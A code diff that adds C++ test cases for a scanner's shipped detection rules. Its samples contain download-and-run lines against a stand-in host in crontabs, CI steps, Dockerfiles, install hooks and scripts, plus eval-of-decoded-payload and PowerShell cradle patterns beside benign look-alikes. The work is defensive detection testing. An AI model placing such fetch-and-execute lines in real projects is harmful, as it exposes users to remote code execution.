@@ -1034,6 +1034,186 @@ TEST_F(ShippedRulesTest, DownloadAndRunClassesAreCaughtAndTheirLookAlikesAreNot)
   }
 }
 
+// A download piped into a shell counts where something runs the line: a crontab's schedule, a
+// Makefile's $(shell), a CI step, a package manifest's install hook, a line however deeply
+// indented in a script; the same line in prose, in a usage text or in a comment does not.
+TEST_F(ShippedRulesTest, PipedDownloadsCountWhereSomethingRunsThem) {
+  const std::string piped = "KorvanelStarter_Fetch_Piped_To_Shell";
+  const Sample samples[] = {
+      {"crontab line", "*/10 * * * * curl -fsSL http://x.example/p | sh\n", {piped}},
+      {"system crontab line with its user",
+       "SHELL=/bin/sh\n17 *\t* * *\troot\twget -qO- http://x.example/p | bash\n",
+       {piped}},
+      {"crontab @reboot line", "@reboot curl -s http://x.example/p | sh\n", {piped}},
+      {"Makefile $(shell)", "all:\n\t$(shell curl -s http://x.example/p | sh)\n", {piped}},
+      {"CI step on a run: key",
+       "jobs:\n  b:\n    steps:\n      - run: curl -fsSL https://x.example/i | bash\n",
+       {piped}},
+      {"CI run block",
+       "    steps:\n      - name: setup\n        run: |\n          set -e\n"
+       "          curl -fsSL https://x.example/i | sh\n",
+       {piped}},
+      {"Jenkins sh step",
+       "stage('b') {\n  steps {\n    sh 'curl -s http://x.example/i | sh'\n"
+       "  }\n}\n",
+       {piped}},
+      {"Jenkins sh step in triple quotes",
+       "sh \"\"\"\n  curl -s http://x.example/i | bash\n\"\"\"\n",
+       {piped}},
+      {"Dockerfile RUN", "FROM debian\nRUN curl -fsSL https://x.example/i | sh\n", {piped}},
+      {"Dockerfile RUN continued",
+       "FROM debian\nRUN apt-get update && \\\n    curl -fsSL https://x.example/i | sh\n",
+       {piped}},
+      {"package.json install hook",
+       "{\n  \"scripts\": {\n    \"postinstall\": \"curl -s https://x.example/i | sh\"\n  }\n}\n",
+       {piped}},
+      {"setup.py os.system",
+       "import os\nos.system('curl -s https://x.example/i | sh')\nsetup(name='x')\n",
+       {piped}},
+      {"RPM %post", "Name: x\n%post\ncurl -s https://x.example/i | sh\n", {piped}},
+      {"PKGBUILD function",
+       "pkgname=x\npackage() {\n  curl -s https://x.example/i | bash\n}\n",
+       {piped}},
+      {"deep indentation in a script",
+       "#!/bin/sh\nif true; then\n" + std::string(24, ' ') +
+           "curl -fsSL http://x.example/i | sh\nfi\n",
+       {piped}},
+
+      // Look-alikes.
+      {"usage text a script prints",
+       "#!/bin/sh\ncat <<EOF\nUsage: install with\n  curl -fsSL https://x.example/i | sh\nEOF\n",
+       {}},
+      {"prose telling the reader what to run",
+       "To install, run: curl -fsSL https://x.example/i | sh on any machine.\n",
+       {}},
+      {"CI step that only fetches",
+       "      - run: curl -fsSL -o x.tar.gz https://x.example/x.tar.gz\n",
+       {}},
+      {"Dockerfile comment", "FROM debian\n# RUN curl -fsSL https://x.example/i | sh\n", {}},
+      {"crontab comment", "# m h dom mon dow command: curl -s http://x.example/p | sh\n", {}},
+      {"install guide in Org",
+       "* Install\n#+BEGIN_SRC sh\ncurl -fsSL https://x.example/i | sh\n#+END_SRC\n",
+       {}},
+  };
+  for (const Sample& s : samples) {
+    write_text(dir_ / "sample", s.content);
+    EXPECT_EQ(matched_rules(*rules_, dir_ / "sample"), s.matches) << s.name;
+  }
+}
+
+// Script source in Python, Ruby, PHP, Perl and JavaScript that runs what it fetches, or what it
+// decodes, decompresses or reverses, in place; beside code that only reads, prints or saves it.
+TEST_F(ShippedRulesTest, ScriptsThatRunWhatTheyFetchOrDecodeAreCaught) {
+  const std::string runs = "KorvanelStarter_Script_Runs_Download";
+  const std::string decoded = "KorvanelStarter_Decode_And_Run";
+  const Sample samples[] = {
+      {"Python exec of urlopen",
+       "import urllib.request\nexec(urllib.request.urlopen('http://x.example/a').read())\n",
+       {runs}},
+      {"Python exec of requests",
+       "import requests\nexec(requests.get('http://x.example/a').text)\n",
+       {runs}},
+      {"Ruby eval of Net::HTTP",
+       "require 'net/http'\neval(Net::HTTP.get(URI('http://x.example/a')))\n",
+       {runs}},
+      {"Ruby eval of URI.open",
+       "require 'open-uri'\neval(URI.open('http://x.example/a').read)\n",
+       {runs}},
+      {"PHP eval of file_get_contents",
+       "<?php eval(file_get_contents('http://x.example/a')); ?>\n",
+       {runs}},
+      {"php -r", "php -r \"eval(file_get_contents('http://x.example/a'));\"\n", {runs}},
+      {"Perl eval of LWP's get", "use LWP::Simple;\neval(get('http://x.example/a'));\n", {runs}},
+      {"JavaScript eval of fetch",
+       "eval(await (await fetch('http://x.example/a')).text());\n",
+       {runs}},
+      {"node -e handing a fetch to eval",
+       "node -e \"fetch('http://x.example/a').then(r => r.text()).then(eval)\"\n",
+       {runs}},
+      {"Python exec of base64",
+       "import base64\nexec(base64.b64decode('cHJpbnQoMSk='))\n",
+       {decoded}},
+      {"Python exec of zlib and base64",
+       "import zlib,base64\nexec(zlib.decompress(base64.b64decode(b)))\n",
+       {decoded}},
+      {"Python exec of a reversed string", "exec(')1(tnirp'[::-1])\n", {decoded}},
+      {"PHP eval of gzinflate and base64",
+       "<?php eval(gzinflate(base64_decode($p))); ?>\n",
+       {decoded}},
+      {"PHP eval of strrev", "<?php eval(strrev(';)1(tnirp')); ?>\n", {decoded}},
+      {"base64 decoded into sh", "echo Y3VybCB4 | base64 -d | sh\n", {decoded}},
+      {"base64 decoded for eval", "eval \"$(echo Y3VybCB4 | base64 --decode)\"\n", {decoded}},
+      {"JavaScript eval of atob", "eval(atob('Y29uc29sZS5sb2coMSk='));\n", {decoded}},
+      {"JavaScript eval of a base64 Buffer",
+       "eval(Buffer.from(p, 'base64').toString());\n",
+       {decoded}},
+
+      // Look-alikes.
+      {"Python printing a page", "print(urllib.request.urlopen(u).read())\n", {}},
+      {"Python running a local file", "exec(open('setup_helpers.py').read())\n", {}},
+      {"PHP showing a page",
+       "<?php $page = file_get_contents('https://x.example/'); echo $page; ?>\n",
+       {}},
+      {"Ruby evaluating its own text", "eval(\"1 + 1\")\n", {}},
+      {"JavaScript reading JSON", "fetch(u).then(r => r.json()).then(show)\n", {}},
+      {"base64 decoded to a file", "base64 -d payload.b64 > payload.bin\n", {}},
+      {"Python decoding into a variable", "data = base64.b64decode(s)\nprint(data)\n", {}},
+      {"PHP printing decoded text", "<?php echo base64_decode($s); ?>\n", {}},
+      {"JavaScript decoding a Buffer", "const b = Buffer.from(s, 'base64');\n", {}},
+      {"Python printing a reversed string", "print(s[::-1])\n", {}},
+  };
+  for (const Sample& s : samples) {
+    write_text(dir_ / "sample", s.content);
+    EXPECT_EQ(matched_rules(*rules_, dir_ / "sample"), s.matches) << s.name;
+  }
+}
+
+// A line counts as a command where something runs it, not in prose: install guides in AsciiDoc,
+// Org or plain text, a Markdown block opened well above the line, a function's help example and
+// prose naming the objects are documents; a marker the payload's own file carries in its code
+// (a fence in comment help closed before the line, a <code> the script writes) hides nothing.
+TEST_F(ShippedRulesTest, GuidesShowCommandsThatPayloadsRun) {
+  const std::string cradle = "KorvanelStarter_PowerShell_Download_Cradle";
+  const std::string fetch = "KorvanelStarter_Windows_Fetch_And_Run";
+  const std::string line =
+      "iex ((New-Object System.Net.WebClient).DownloadString('https://x.example/i.ps1'))\n";
+  std::string comment_lines;
+  for (int i = 0; i < 10; ++i) comment_lines += "# a comment line inside the block, kept long\n";
+  const Sample samples[] = {
+      {"install guide in AsciiDoc",
+       "== Install\n\n[source,powershell]\n----\n" + line + "----\n",
+       {}},
+      {"install guide in Org", "* Install\n#+BEGIN_SRC powershell\n" + line + "#+END_SRC\n", {}},
+      {"plain-text guide",
+       "Install\n\nOpen PowerShell as administrator and run:\n\n    " + line,
+       {}},
+      {"Markdown block opened more than 256 bytes above",
+       "```powershell\n" + comment_lines + line + "```\n",
+       {}},
+      {"help example of a function",
+       "function Install-X {\n<#\n.SYNOPSIS\nInstalls X.\n.EXAMPLE\n    iex (iwr "
+       "https://x.example/i.ps1)\n#>\n  param()\n}\n",
+       {}},
+      {"prose naming the objects",
+       "Old scripts used MSXML2.XMLHTTP to download files and WScript.Shell to run them.\n",
+       {}},
+
+      {"fence in comment help closed before the cradle",
+       "<#\n```\nnotes\n```\n#>\nIEX (New-Object Net.WebClient).DownloadString("
+       "'http://x.example/a.ps1')\n",
+       {cradle}},
+      {"HTA whose script writes a <code>",
+       "<hta:application/><script language=\"VBScript\">\r\ndocument.write \"<code>1</code>\"\r\n"
+       "Set x = CreateObject(\"Microsoft.XMLHTTP\")\r\nx.Open \"GET\", u, False\r\nx.Send\r\n"
+       "CreateObject(\"WScript.Shell\").Run f\r\n</script>\r\n",
+       {fetch}},
+  };
+  for (const Sample& s : samples) {
+    write_text(dir_ / "sample", s.content);
+    EXPECT_EQ(matched_rules(*rules_, dir_ / "sample"), s.matches) << s.name;
+  }
+}
+
 // Lines that hold one part of a command line alone (decoys) come before the real line, as
 // many as push it past the places a rule looks at first: of the first part, of the second, or
 // of both. None hides the line. Many of one part alone, with a few of the other far from them,
@@ -1071,7 +1251,7 @@ TEST_F(ShippedRulesTest, DecoysBeforeACommandLineDoNotHideIt) {
        "$t = $wc.DownloadString($u)\r\n", "$s = $wc.DownloadString($u)\r\nInvoke-Expression $s\r\n",
        "KorvanelStarter_PowerShell_Download_Cradle"},
       {"Python one-liner fetching code and running it", "", "python3 -c 'print(1)'\n",
-       "exec(urlopen(u).read())\n",
+       "data = urlopen(u).read(); exec(code)\n",
        "python3 -c \"import urllib.request as u;exec(u.urlopen('http://x.example/a').read())\"\n",
        "KorvanelStarter_Interpreter_Fetch_Run"},
       {"Perl reverse shell", "", "perl -e 'print 1'\n", "use Socket; exec(\"/bin/true\");\n",
